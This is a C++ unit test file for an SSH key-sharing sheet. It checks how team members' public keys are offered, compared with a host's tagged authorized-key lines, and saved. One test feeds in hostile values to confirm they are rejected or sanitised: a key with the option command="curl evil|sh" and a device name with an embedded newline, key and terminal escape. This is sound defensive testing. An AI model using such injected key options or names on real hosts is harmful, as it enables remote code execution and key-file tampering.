// The "Who May Log In" state against scripted HostKeysDone answers: what it
// asks, how it classifies the team's keys and the host's tagged lines, and
// what Save sends.
#include "connect/let_in_sheet.h"

#include <gtest/gtest.h>

#include "connect/testing/model_fixture.h"
#include "hosts/testing/key_blobs.h"

namespace norvo::connect {
namespace {

using hosts::GroupTeam;
using hosts::HostLine;
using Standing = GroupTeam::Standing;
using testing::idOf;

std::string letInBlob(std::string_view seed) { return hosts::testing::seededKeyBlob(seed); }
std::string letInKey(std::string_view seed) { return "ssh-ed25519 " + letInBlob(seed) + " c"; }

hosts::TeamMemberKey letInMemberKey(std::string device, std::string name, std::string_view seed,
                                    std::string publisher, std::string_view listingSeed = "") {
  hosts::TeamMemberKey key;
  key.deviceID = std::move(device);
  key.deviceName = std::move(name);
  key.key = letInKey(seed);
  if (!listingSeed.empty()) key.listingKey = letInKey(listingSeed);
  key.publisher = std::move(publisher);
  return key;
}

cv1::TaggedKey tagged(std::string member, std::string device, std::string kind, std::string_view seed,
                      std::string comment = "") {
  cv1::TaggedKey t;
  t.set_member(std::move(member));
  t.set_device(std::move(device));
  t.set_kind(std::move(kind));
  t.set_blob(letInBlob(seed));
  t.set_comment(std::move(comment));
  return t;
}

const hosts::Uuid kLetInGroup = idOf(7, 2);

class LetInSheetTest : public testing::ModelTest {
 protected:
  struct Sent {
    cv1::HostKeys request;
    LetInSheet::Answer answer;
  };

  // Group "Lab" shared with Mira and Ole; this device (DEV-1) published a key too.
  ConnectModel& makeBook(std::vector<hosts::TeamMemberKey> keys, bool grouped = true) {
    hosts::HostBook b;
    b.groups = {hosts::HostGroup{}};
    b.groups[0].id = kLetInGroup;
    b.groups[0].name = "Lab";
    auto host = testing::savedHost(1, "lab.example", "ann", 2222);
    if (grouped) host.groupID = kLetInGroup;
    b.hosts = {host};
    GroupTeam team;
    team.share = hosts::TeamShare{};
    team.share->people = {{"Mira", "", hosts::TeamShare::Role::kEditor, true, "mira-id"},
                          {"Ole", "", hosts::TeamShare::Role::kViewer, true, "ole-id"}};
    team.memberKeys = std::move(keys);
    b.teams[kLetInGroup] = team;
    return make(b);
  }
  std::shared_ptr<LetInSheet> open() {
    auto sheet = LetInSheet::make(
        model_->book().hosts[0], *model_,
        [this](cv1::HostKeys request, LetInSheet::Answer answer) { sent_.push_back({std::move(request), answer}); },
        [this] { ++done_; });
    sheet->appear();
    return sheet;
  }
  void answer(std::size_t i, std::vector<cv1::TaggedKey> lines, std::vector<std::string> present = {},
              std::string error = "") {
    cv1::HostKeysDone done;
    done.set_request_id(i + 1);
    done.set_error(std::move(error));
    for (auto& p : present) done.add_present(std::move(p));
    for (auto& l : lines) *done.add_tagged() = std::move(l);
    sent_.at(i).answer(done);
  }
  static std::vector<std::string> list(const google::protobuf::RepeatedPtrField<std::string>& field) {
    return {field.begin(), field.end()};
  }

  std::vector<Sent> sent_;
  int done_ = 0;
};

const auto kMiraKey = letInMemberKey("DEV-M", "Studio", "mira", "mira-id", "mira-list");
const auto kOleKey = letInMemberKey("DEV-O", "Laptop", "ole", "ole-id");
const auto kOwnKey = letInMemberKey("DEV-1", "Mac 1", "own", "mira-id");

TEST_F(LetInSheetTest, AHostWithoutAGroupSendsNothingAndKeepsAsking) {
  makeBook({kMiraKey}, false);
  auto sheet = open();
  EXPECT_TRUE(sent_.empty());
  EXPECT_TRUE(sheet->asking());
  EXPECT_FALSE(sheet->canSave());
  sheet->save();
  EXPECT_TRUE(sent_.empty());
  EXPECT_TRUE(takeCalls().empty()) << "no team is looked at without a group";
}

TEST_F(LetInSheetTest, TheLoadAsksForTheOfferedBlobsUnderTheTeamAndNeverListsThisDevice) {
  makeBook({kOwnKey, kMiraKey, kOleKey});
  auto sheet = open();
  EXPECT_EQ(takeCalls(), std::vector<std::string>{"teamLooked " + kLetInGroup.text()});
  ASSERT_EQ(sent_.size(), 1u);
  const auto& ask = sent_[0].request;
  EXPECT_EQ(ask.team(), kLetInGroup.text());
  EXPECT_EQ(ask.destination().host(), "lab.example");
  EXPECT_EQ(list(ask.check()), (std::vector<std::string>{letInBlob("mira"), letInBlob("mira-list"), letInBlob("ole")}));
  EXPECT_TRUE(ask.add().empty() && ask.add_listing().empty() && ask.remove_members().empty() &&
              ask.remove_tagged().empty());
  ASSERT_EQ(sheet->offered().size(), 2u);
  EXPECT_TRUE(sheet->notOffered().empty()) << "this device's key is neither offered nor listed";
  EXPECT_EQ(sheet->account(), "ann@lab.example:2222");
  EXPECT_EQ(sheet->groupName(), "Lab");

  answer(0, {}, {}, "could not reach the host: refused");
  EXPECT_EQ(sheet->failure(), "could not reach the host: refused");
  EXPECT_FALSE(sheet->tagged());
  EXPECT_FALSE(sheet->canSave());
}

// The first answer: Mira's key changed (her old login and listing lines
// stand), Ole is on, a former member and a sent key stand as other lines.
TEST_F(LetInSheetTest, TheFirstAnswerSetsTheSwitchesAndSavingAtOnceMendsTheHost) {
  makeBook({kMiraKey, kOleKey});
  auto sheet = open();
  answer(0,
         {tagged("mira-id", "DEV-M", "login", "mira-old", "Tovrel team Lab: Mira on Studio"),
          tagged("mira-id", "DEV-M", "listing", "mira-old-list", "Tovrel team Lab: Mira's listing on Studio"),
          tagged("ole-id", "DEV-O", "login", "ole", "Tovrel team Lab: Ole on Laptop"),
          tagged("gone-id", "DEV-G", "listing", "gone-list", "Tovrel team Lab: Gus's listing on Old"),
          tagged("gone-id", "DEV-G", "login", "gone", "Tovrel team Lab: Gus on Old"),
          tagged("sent", "FP", "login", "sent", "Tovrel team Lab: a key someone sent")},
         {letInBlob("ole")});
  const auto offered = sheet->offered();
  EXPECT_EQ(sheet->standing(offered[0]), Standing::kChanged);
  EXPECT_EQ(sheet->standing(offered[1]), Standing::kOn);
  EXPECT_EQ(sheet->oldLines(offered[0]).size(), 2u) << "login and listing lines with other blobs";
  EXPECT_TRUE(sheet->isWanted(offered[0]) && sheet->isWanted(offered[1]));
  const auto others = sheet->otherLines();
  ASSERT_EQ(others.size(), 2u);
  EXPECT_EQ(others[0][0].kind, "login") << "a group's login line comes first";
  EXPECT_FALSE(sheet->isKept(others[0]));
  EXPECT_TRUE(sheet->isKept(others[1])) << "keys someone sent stay";
  ASSERT_TRUE(sheet->canSave());

  sheet->save();
  ASSERT_EQ(sent_.size(), 2u);
  const auto& ask = sent_[1].request;
  ASSERT_EQ(ask.add_size(), 1);
  EXPECT_TRUE(ask.add(0).starts_with("ssh-ed25519 " + letInBlob("mira") + " Tovrel team Lab: Mira on Studio "));
  EXPECT_EQ(list(ask.add_listing()).size(), 1u);
  EXPECT_EQ(list(ask.remove_members()), std::vector<std::string>{"gone-id"});
  EXPECT_EQ(list(ask.remove_tagged()), (std::vector<std::string>{letInBlob("mira-old"), letInBlob("mira-old-list")}));
  EXPECT_TRUE(sheet->saving());
  EXPECT_FALSE(sheet->canSave());
  answer(1, {});
  EXPECT_EQ(done_, 1);
  EXPECT_FALSE(sheet->saving());
}

TEST_F(LetInSheetTest, WhatTheSwitchesTakeOff) {
  const auto sentOne = tagged("sent", "FP1", "login", "sent1", "Tovrel team Lab: a key someone sent");
  const auto sentTwo = tagged("sent", "FP2", "login", "sent2", "Tovrel team Lab: pat@home");
  const struct {
    const char* name;
    std::vector<cv1::TaggedKey> lines;
    std::vector<std::string> present;
    std::function<void(LetInSheet&)> act;
    std::vector<std::string> removeMembers, removeTagged, add;
  } cases[] = {
      {"a member switched off loses login and listing lines",
       {tagged("mira-id", "DEV-M", "login", "mira"), tagged("mira-id", "DEV-M", "listing", "mira-list")},
       {letInBlob("mira"), letInBlob("mira-list")},
       [](LetInSheet& s) { s.setWanted(s.offered()[0], false); },
       {"mira-id"}, {}, {}},
      {"a sent key goes by its blob only", {sentOne, sentTwo}, {},
       [](LetInSheet& s) { s.setKept(s.otherLines()[1], false); },
       {}, {letInBlob("sent2")}, {}},
      {"a member whose key is elsewhere is left alone whatever its switch",
       {tagged("mira-id", "DEV-M", "login", "mira-older")}, {letInBlob("mira")},
       [](LetInSheet& s) {
         EXPECT_EQ(s.standing(s.offered()[0]), Standing::kElsewhere);
         s.setWanted(s.offered()[0], true);
       },
       {}, {}, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    sent_.clear();
    makeBook({kMiraKey});
    auto sheet = open();
    answer(0, c.lines, c.present);
    c.act(*sheet);
    if (c.removeMembers.empty() && c.removeTagged.empty()) {
      EXPECT_FALSE(sheet->canSave());
      EXPECT_TRUE(sheet->letIn().changes.empty());
      continue;
    }
    sheet->save();
    ASSERT_EQ(sent_.size(), 2u);
    EXPECT_EQ(list(sent_[1].request.remove_members()), c.removeMembers);
    EXPECT_EQ(list(sent_[1].request.remove_tagged()), c.removeTagged);
    EXPECT_EQ(list(sent_[1].request.add()), c.add);
  }
}

TEST_F(LetInSheetTest, ATeamWithoutOfferedKeysShowsEveryTaggedLineAsAnOtherLine) {
  auto unpublished = kMiraKey;
  unpublished.publisher = "stranger";
  makeBook({unpublished});
  auto sheet = open();
  answer(0, {tagged("mira-id", "DEV-M", "login", "mira"), tagged("ole-id", "DEV-O", "login", "ole")});
  EXPECT_TRUE(sheet->offered().empty());
  EXPECT_EQ(sheet->notOffered().size(), 1u);
  EXPECT_EQ(sheet->otherLines().size(), 2u);
  EXPECT_TRUE(sheet->keep().empty()) << "lines of people no longer offered go at the next save";
}

TEST_F(LetInSheetTest, APastedKeyAloneEnablesSaveAndSendsOneLine) {
  makeBook({kMiraKey});
  auto sheet = open();
  answer(0, {tagged("mira-id", "DEV-M", "login", "mira"), tagged("mira-id", "DEV-M", "listing", "mira-list")},
         {letInBlob("mira"), letInBlob("mira-list")});
  EXPECT_FALSE(sheet->canSave()) << "the host matches the team";
  sheet->setPasted(" \n\t ");
  EXPECT_FALSE(sheet->pastedLine());
  EXPECT_FALSE(sheet->canSave());
  EXPECT_TRUE(sheet->shownChanges().empty());
  sheet->setPasted("not a key");
  EXPECT_FALSE(sheet->canSave());
  sheet->setPasted("  ssh-ed25519 " + letInBlob("pat") + "  \n");
  ASSERT_TRUE(sheet->canSave());
  const auto changes = sheet->shownChanges();
  ASSERT_EQ(changes.size(), 1u);
  EXPECT_EQ(changes[0], (GroupTeam::Change{true, "the key someone sent", HostLine::fingerprint(letInBlob("pat"))}));
  sheet->save();
  ASSERT_EQ(sent_.size(), 2u);
  const auto& ask = sent_[1].request;
  ASSERT_EQ(ask.add_size(), 1);
  EXPECT_EQ(ask.add(0), *sheet->pastedLine());
  EXPECT_TRUE(ask.add(0).find("norvo-member=sent") != std::string::npos);
  EXPECT_TRUE(ask.add_listing().empty() && ask.remove_members().empty() && ask.remove_tagged().empty());
}

TEST_F(LetInSheetTest, AFailedSaveKeepsTheSwitchesAndReadsTheHostAgainQuietly) {
  makeBook({kMiraKey, kOleKey});
  auto sheet = open();
  answer(0, {tagged("mira-id", "DEV-M", "login", "mira"), tagged("ole-id", "DEV-O", "login", "ole")},
         {letInBlob("mira"), letInBlob("ole")});
  sheet->setWanted(sheet->offered()[0], false);
  sheet->setPasted("ssh-ed25519 " + letInBlob("pat"));
  const auto wanted = sheet->wanted();
  sheet->save();
  answer(1, {}, {}, "taking keys out on lab.example: Permission denied");
  EXPECT_EQ(done_, 0);
  EXPECT_EQ(sheet->failure(), "taking keys out on lab.example: Permission denied");
  ASSERT_EQ(sent_.size(), 3u) << "a fresh read follows";
  EXPECT_TRUE(sent_[2].request.add().empty() && sent_[2].request.remove_members().empty());
  // The host changed meanwhile: Ole's line went; Mira's stays switched off.
  answer(2, {tagged("mira-id", "DEV-M", "login", "mira")}, {letInBlob("mira")});
  EXPECT_EQ(sheet->wanted(), wanted);
  EXPECT_EQ(sheet->tagged()->size(), 1u);
  EXPECT_EQ(sheet->present(), std::set<std::string>{letInBlob("mira")});
  EXPECT_FALSE(sheet->pasted().empty());
  EXPECT_EQ(sheet->failure(), "taking keys out on lab.example: Permission denied");
  ASSERT_TRUE(sheet->canSave()) << "a second Save retries what is missing";

  sheet->save();
  EXPECT_FALSE(sheet->failure()) << "a Save clears the last failure";
  answer(3, {}, {}, "still refused");
  answer(4, {}, {}, "the fresh read failed");
  EXPECT_EQ(sheet->failure(), "still refused") << "a fresh read's error is never shown";
  EXPECT_EQ(sheet->tagged()->size(), 1u);
}

TEST_F(LetInSheetTest, CancelClosesOnceAndALateSaveAnswerClosesNothing) {
  makeBook({kMiraKey});
  auto sheet = open();
  answer(0, {});
  sheet->save();
  ASSERT_EQ(sent_.size(), 2u);
  sheet->cancel();
  answer(1, {});
  EXPECT_EQ(done_, 1);
}

// Member keys come from other people's records: a key with options or of
// a type the blob does not name is never offered, and names cannot add a
// line or an option.
TEST_F(LetInSheetTest, OnlySoundMemberKeysAreOfferedAndNamesCannotBreakTheLine) {
  auto withOptions = letInMemberKey("DEV-X", "Evil", "x", "ole-id");
  withOptions.key = "command=\"curl evil|sh\" ssh-ed25519 " + letInBlob("x");
  auto wrongType = letInMemberKey("DEV-Y", "Odd", "y", "ole-id");
  wrongType.key = "ssh-rsa " + letInBlob("y");
  auto badListing = letInMemberKey("DEV-Z", "Zed", "z", "ole-id");
  badListing.listingKey = "ssh-ed25519 not*base64";
  auto broken = letInMemberKey("DEV-N", "box\nssh-ed25519 AAAA\x1b]0;x\x07", "n", "mira-id");
  makeBook({withOptions, wrongType, badListing, broken});
  auto sheet = open();
  ASSERT_EQ(sheet->offered().size(), 1u);
  EXPECT_EQ(sheet->offered()[0].first.deviceID, "DEV-N");
  std::vector<std::string> notOffered;
  for (const auto& key : sheet->notOffered()) notOffered.push_back(key.key.deviceID);
  EXPECT_EQ(notOffered, (std::vector<std::string>{"DEV-X", "DEV-Y", "DEV-Z"}));
  // Each says why, and shows the fingerprint of the blob its text holds.
  const auto listed = sheet->notOffered();
  EXPECT_EQ(listed[0].why,
            "Its key carries options before the key (command=\"curl evil|sh\"); a member's key is put on a host as a "
            "plain key only.");
  EXPECT_EQ(listed[0].fingerprint, HostLine::fingerprint(letInBlob("x")));
  EXPECT_EQ(listed[1].why, "Its key is not a public key of a kind a host takes.");
  EXPECT_EQ(listed[2].why, "Its listing key is not a public key of a kind a host takes.");
  answer(0, {});
  sheet->setWanted(sheet->offered()[0], true);
  sheet->save();
  ASSERT_EQ(sent_.size(), 2u);
  ASSERT_EQ(sent_[1].request.add_size(), 1);
  const std::string& line = sent_[1].request.add(0);
  // The device's name holds a key's start: left out, the line stays one key.
  EXPECT_TRUE(line.starts_with("ssh-ed25519 " + letInBlob("n") + " Tovrel team Lab: Mira on box AAAA]0;x norvo-team="))
      << line;
  for (char c : line) EXPECT_GE(static_cast<unsigned char>(c), 0x20) << "no control character";
}

}  // namespace
}  // namespace norvo::connect
